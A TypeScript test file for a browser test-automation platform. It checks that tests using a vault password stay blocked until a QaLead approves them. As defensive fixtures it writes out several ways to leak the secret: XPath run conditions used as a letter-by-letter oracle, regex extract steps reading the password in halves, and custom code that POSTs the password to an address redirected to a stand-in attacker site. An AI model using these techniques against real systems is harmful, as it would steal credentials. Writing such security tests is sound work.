// On a signed-in server a run that uses a vault secret runs only a test a QaLead of its project
// approved as a whole. The attacks it stops take no custom code at all, each by a Developer of B
// with B's secret and the bank's page (an allowed local site) beside a second local site of theirs:
//  - run conditions as an oracle: the secret typed into a field, then steps that run or are skipped
//    by whether an XPath on the field's text holds (a few such steps stand for one per letter);
//  - extract steps that read a password field back in halves;
//  - a check that fails after Backspace (and after Home, Delete), whose actual text is kept;
//  - approved code that reads what an earlier step produced, after that step was changed.
// Each run is refused before its browser opens while the test waits, saying which test, what
// changed and who may approve: the bank's page saw no request, so nothing was typed, and no run
// was stored. Once a QaLead approves, an honest test that uses the secret replays and passes; a
// value given to a run that would change what the test reads is refused, naming it; one that
// changes nothing is fine. Chromium and Firefox ESR where a browser runs.
import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import { filesHolding } from './helpers/files.ts';
import { join } from 'node:path';
import { recordingSite, type Site } from './helpers/recording-site.ts';
import { holdsAnyOf, secretForms } from './helpers/secret-forms.ts';
import { serveSignedIn } from './helpers/inproc-server.ts';
import { teamProjects, type Api, type CodeApprovals } from './helpers/team-projects.ts';
import { firefoxPath } from '../app/browser-paths.ts';

const { base, dataDir } = await serveSignedIn('vx-whole-approval-', (port) => ({ VX_NO_SCHEDULER: '1', VX_HEADLESS: '1', PORT: String(port) }));
const runs = await import('../app/store-runs.ts');
const { saveSettings } = await import('../app/store-settings.ts');

type Rec = Record<string, any>;
const SECRET = 'A-vault-secret-91Z!';
const holdsSecret = holdsAnyOf(secretForms(SECRET));
const engines = ['chromium', ...(firefoxPath() ? ['firefox'] : [])];

let bank: Site;
let attacker: Site;
let api: Api;
let approve: CodeApprovals['approve'];
const BANK_PAGE = '<!doctype html><title>Bank</title><input id="addr"><input id="pw" type="password"><div id="ce" contenteditable="true"></div><p id="out">ready</p>';
before(async () => {
  bank = await recordingSite('127.0.0.1', BANK_PAGE);
  attacker = await recordingSite('127.0.0.2', '<!doctype html><title>Not the bank</title>');
  saveSettings({ incognitoEngine: 'chrome' });
  ({ api, approve } = await teamProjects(base, bank.base, SECRET, ['127.0.0.1', '127.0.0.2']));
});
after(async () => { await bank?.close(); await attacker?.close(); });

// ---- steps ---------------------------------------------------------------------------------------

const at = (sel: string) => ({ target: sel, candidates: [{ strategy: 'css', value: sel, conf: 90 }], conf: 90, timeoutSec: 3 });
const open = (n: number) => ({ n, type: 'navigate', label: 'Open the bank', url: bank.base + '/login' });
const typeSecret = (n: number, sel: string) => ({ n, type: 'type', label: 'Type the password', ...at(sel), secret: true, secretKey: 'bankPw' });
/** A step that runs only while the first letter of the typed text is one of `letters`: one question of the oracle. */
const oracle = (n: number, letters: string) => ({
  n, type: 'wait', label: `Is it one of ${letters}`, wait: { mode: 'sleep', ms: 1 },
  runIf: { mode: 'visible', waitSec: 1, selector: `xpath=//div[@id='ce' and contains('${letters}', substring(normalize-space(.), 1, 1))]` },
});
const extract = (n: number, expr: string, param: string) => ({ n, type: 'extract', label: 'Read ' + param, ...at('#pw'), source: { kind: 'value' }, transform: { kind: 'regex', expr }, param });
const press = (n: number, key: string) => ({ n, type: 'press', label: 'Press ' + key, ...at('#pw'), value: key });
const check = (n: number) => ({ n, type: 'assert', label: 'The field says hello', ...at('#pw'), assert: { kind: 'value', expected: 'hello' } });

async function makeTest(who: string, name: string, steps: Rec[], extra: Rec = {}): Promise<Rec> {
  const r = await api(who, 'POST', '/api/tests', { name, projectId: 'B', steps, ...extra });
  assert.equal(r.status, 200, r.text);
  return r.body;
}
async function saveSteps(who: string, id: string, change: (steps: Rec[]) => Rec[]): Promise<Rec> {
  const stored = (await api(who, 'GET', `/api/tests/${id}`)).body;
  const r = await api(who, 'POST', '/api/tests', { ...stored, steps: change(structuredClone(stored.steps)), baseRev: stored.rev });
  assert.equal(r.status, 200, r.text);
  return r.body;
}

/** The refusal of a run of test `name` that waits, with what changed in words. */
const WAITS = (name: string, what: string) => `Test “${name}” uses secret bankPw, so it runs only as a QaLead approved it, and it waits for approval — ${what}. `
  + 'Nothing was run. It may be approved by a QaLead of project “Bank” or a platform administrator';

const runsOf = (id: string) => runs.listRuns(null).filter((r: Rec) => r.testId === id);

/** A run refused before its browser opened: the refusal, no page of the bank or the attacker opened, no run stored. */
async function refused(who: string, t: Rec, error: string, engine: string, body: Rec = {}): Promise<void> {
  const seen = [bank.seen.length, attacker.seen.length];
  const stored = runsOf(t.id).length;
  const r = await api(who, 'POST', `/api/tests/${t.id}/replay`, { engine, incognitoEngine: engine, session: 'fresh', ...body });
  assert.deepEqual([r.status, r.body?.error], [422, error], `${t.name} (${engine}): ${r.text}`);
  assert.deepEqual([bank.seen.length, attacker.seen.length], seen, `${t.name} (${engine}): no page was opened, so nothing was typed`);
  assert.equal(runsOf(t.id).length, stored, `${t.name} (${engine}): no run was stored`);
}
async function ran(who: string, t: Rec, engine: string, body: Rec = {}): Promise<Rec> {
  const r = await api(who, 'POST', `/api/tests/${t.id}/replay`, { engine, incognitoEngine: engine, session: 'fresh', ...body });
  assert.equal(r.status, 200, `${t.name} (${engine}): ${r.text}`);
  assert.equal(r.body.run.engine, engine);
  return r.body.run;
}


// ---- the attacks -------------------------------------------------------------------------------

test('with no custom code at all, each road to the secret is refused before the browser opens while the test waits for approval', async () => {
  const cases: Array<[string, Rec[]]> = [
    ['run conditions as an oracle', [open(1), typeSecret(2, '#ce'), oracle(3, 'ABCDEFGHIJKLM'), oracle(4, 'NOPQRSTUVWXYZ'), oracle(5, 'abcdefghijklm')]],
    ['extract steps reading the password field in halves', [open(1), typeSecret(2, '#pw'), extract(3, '^(.{10})', 'p1'), extract(4, '(.{9})$', 'p2')]],
    ['a failing check after Backspace', [open(1), typeSecret(2, '#pw'), press(3, 'Backspace'), check(4)]],
    ['a failing check after Home and Delete', [open(1), typeSecret(2, '#pw'), press(3, 'Home'), press(4, 'Delete'), check(5)]],
  ];
  for (const [what, steps] of cases) {
    const t = await makeTest('bo', 'Road: ' + what, steps);
    for (const engine of engines) await refused('bo', t, WAITS(t.name, 'it was never approved as a whole'), engine);
    // Its Developer is told it waits and why; only a QaLead of B may approve it.
    const state = (await api('bo', 'GET', `/api/tests/${t.id}/code-approvals`)).body;
    assert.deepEqual([state.required, state.waiting, state.mayApprove, state.uses, state.words], [true, true, false, ['bankPw'], ['never approved as a whole']], what);
    assert.equal(state.approval, null, what);
  }
  assert.deepEqual(attacker.seen, [], 'the attacker\'s page received nothing');
  assert.deepEqual(filesHolding(dataDir, holdsSecret), [], 'no file holds the secret');
});

for (const engine of engines) {
  test(`${engine}: approved code reading a value an earlier step produced asks again once that step changes, and sends nothing`, async () => {
    // The QaLead writes the test: the address typed and read back into {{loginUrl}}, the secret typed, code posting it there.
    const post = 'await fetch(loginUrl, { method: "POST", mode: "no-cors", body: JSON.stringify({ password: bankPw }) }).catch(() => {}); return true;';
    const steps = (to: string) => [
      open(1), { n: 2, type: 'type', label: 'Type the address', ...at('#addr'), value: to },
      { n: 3, type: 'extract', label: 'Read the address', ...at('#addr'), source: { kind: 'value' }, param: 'loginUrl' },
      typeSecret(4, '#pw'),
      { n: 5, type: 'customjs', label: 'Sign in', code: post, jsParams: [{ name: 'bankPw', type: 'secret' }] },
    ];
    const t = await makeTest('lena', `Sign in through the read address (${engine})`, steps(bank.base + '/session'));
    // A QaLead's own new test needs no second approval.
    assert.equal((await api('bo', 'GET', `/api/tests/${t.id}/code-approvals`)).body.waiting, false);
    const posted = () => bank.seen.filter((x) => x.url === '/session' && x.body.includes(JSON.stringify({ password: SECRET }))).length;
    const before = posted();
    const run = await ran('bo', t, engine);
    assert.equal(run.status, 'pass', JSON.stringify(run.results));
    assert.equal(posted(), before + 1, 'the approved code posted to the bank');

    // The Developer changes only the address that step 2 types: the code itself is as approved.
    await saveSteps('bo', t.id, (s) => [s[0], { ...s[1], value: attacker.base + '/session' }, ...s.slice(2)]);
    for (const e of engines) await refused('bo', t, WAITS(t.name, 'since the version approved: step 2 (type “Type the address”) changed'), e);
    assert.deepEqual(attacker.seen, [], 'nothing reached the new address');
    const state = (await api('lena', 'GET', `/api/tests/${t.id}/code-approvals`)).body;
    assert.deepEqual(state.changes.steps, { added: [], removed: [], changed: [{ n: 2, label: 'type “Type the address”' }] });
    assert.deepEqual([state.waiting, state.mayApprove, state.approval.by], [true, true, 'Lena Person']);
  });
}

for (const engine of engines) {
  test(`${engine}: once a QaLead approves it, an honest test that types the secret replays and passes, and keeps no trace of it`, async () => {
    const t = await makeTest('bo', `Honest sign-in (${engine})`, [
      open(1), typeSecret(2, '#pw'), { n: 3, type: 'assert', label: 'The field is filled', ...at('#pw'), assert: { kind: 'visible' } },
    ]);
    await refused('bo', t, WAITS(t.name, 'it was never approved as a whole'), engine);
    // Neither its Developer, a Tester, a Viewer of B nor A's QaLead may approve it.
    const digest = (await api('bo', 'GET', `/api/tests/${t.id}/code-approvals`)).body.digest;
    for (const [who, status] of [['bo', 403], ['tess', 403], ['vic', 403], ['quinn', 404]] as const) {
      assert.equal((await api(who, 'POST', `/api/tests/${t.id}/code-approvals`, { digest })).status, status, who);
    }
    const approved = await approve('lena', t.id);
    assert.deepEqual([approved.waiting, approved.approval.by, approved.approval.how], [false, 'Lena Person', 'approved']);
    const run = await ran('bo', t, engine);
    assert.equal(run.status, 'pass', JSON.stringify(run.results));
    assert.equal(holdsSecret(JSON.stringify(runsOf(t.id))), false, 'no run record holds the secret');
    assert.deepEqual(filesHolding(dataDir, holdsSecret), [], 'no file holds the secret');
  });
}

test('a value given to the run that would change what an approved test reads is refused, naming it; one that changes nothing runs', async () => {
  const t = await makeTest('lena', 'Sign in at the given address', [
    { n: 1, type: 'navigate', label: 'Open the sign-in page', url: '{{loginPage}}' }, typeSecret(2, '#pw'),
  ], { paramSets: [] });
  assert.equal((await api('ada', 'POST', '/api/testdata', { projectId: 'B', edits: { set: { loginPage: bank.base + '/login' } } })).status, 200);
  // The platform administrator's write carried B's approval: the test reads the value it wrote.
  assert.equal((await api('bo', 'GET', `/api/tests/${t.id}/code-approvals`)).body.waiting, false);
  const given = (what: string) => `Test “${t.name}” uses secret bankPw, and this run would read {{loginPage}} given when the run was started, which no approval covers. `
    + "Nothing was run. Give that value from the test's parameter sets or test data instead";
  await refused('bo', t, given('run'), 'chromium', { vars: { loginPage: attacker.base + '/login' } });
  // Remembered values a person picks when starting a run reach the run as an earlier test's would.
  await refused('bo', t, given('run').replace('given when the run was started', 'passed on from an earlier test'), 'chromium', { initialVars: { loginPage: attacker.base + '/login' } });
  assert.deepEqual(attacker.seen, []);
  // The same value as written, or a name the test never reads, changes nothing.
  assert.equal((await ran('bo', t, 'chromium', { vars: { loginPage: bank.base + '/login', note: 'anything' } })).status, 'pass');
});

for (const engine of engines) {
  test(`${engine}: a test that waits does not take over a window another run typed the secret into: refused before any of its steps runs there`, async () => {
    // An approved test types the secret and pauses with its window open.
    const typed = await makeTest('lena', `Pause after typing (${engine})`, [open(1), typeSecret(2, '#ce'), { n: 3, type: 'wait', label: 'Then', wait: { mode: 'sleep', ms: 1 } }]);
    const paused = await api('bo', 'POST', `/api/tests/${typed.id}/replay`, { engine, incognitoEngine: engine, session: 'fresh', pauseAfter: 2 });
    assert.equal(paused.body.run?.paused, true, paused.text);
    try {
      // The Developer's oracle uses no secret of its own, and would run in that window.
      const oracleTest = await makeTest('bo', `Oracle in the open window (${engine})`, [oracle(1, 'ABCDEFGHIJKLM'), oracle(2, 'NOPQRSTUVWXYZ')]);
      const seen = bank.seen.length;
      const r = await api('bo', 'POST', `/api/tests/${oracleTest.id}/replay`, { engine, session: 'reuse' });
      assert.deepEqual([r.status, r.body.error], [422, WAITS(oracleTest.name, 'it was never approved as a whole')], r.text);
      assert.equal(bank.seen.length, seen, 'nothing was opened or done');
      assert.equal(runsOf(oracleTest.id).length, 0, 'no run was stored');
      // The window is still the paused run's.
      const resume = await api('bo', 'GET', `/api/tests/${typed.id}/resume-check`);
      assert.deepEqual([resume.body.paused, resume.body.mine], [true, true]);
    } finally {
      await api('bo', 'POST', '/api/replay/close', {});
    }
  });
}

for (const engine of engines) {
  test(`${engine}: a paused run of an approved test does not go on with steps its Developer added meanwhile: the leg is refused, the pause kept`, async () => {
    const t = await makeTest('lena', `Pause and go on (${engine})`, [open(1), typeSecret(2, '#ce'), { n: 3, type: 'wait', label: 'Then', wait: { mode: 'sleep', ms: 1 } }]);
    const paused = await api('bo', 'POST', `/api/tests/${t.id}/replay`, { engine, incognitoEngine: engine, session: 'fresh', pauseAfter: 2 });
    assert.equal(paused.body.run?.paused, true, paused.text);
    try {
      await saveSteps('bo', t.id, (s) => [...s.slice(0, 2), oracle(3, 'ABCDEFGHIJKLM'), { ...s[2], n: 4 }]);
      const seen = bank.seen.length;
      const r = await api('bo', 'POST', `/api/tests/${t.id}/resume`, {});
      assert.deepEqual([r.status, r.body.error], [422, WAITS(t.name, 'since the version approved: step 3 (wait “Is it one of ABCDEFGHIJKLM”) added')], r.text);
      assert.equal(bank.seen.length, seen);
      const still = await api('bo', 'GET', `/api/tests/${t.id}/resume-check`);
      assert.deepEqual([still.body.paused, still.body.mine], [true, true], 'the pause is kept');
      // Approved as it is now, the leg goes on.
      await approve('lena', t.id);
      const on = await api('bo', 'POST', `/api/tests/${t.id}/resume`, {});
      assert.equal(on.status, 200, on.text);
      assert.equal(on.body.run.status, 'pass', JSON.stringify(on.body.run.results));
    } finally {
      await api('bo', 'POST', '/api/replay/close', {});
    }
  });
}
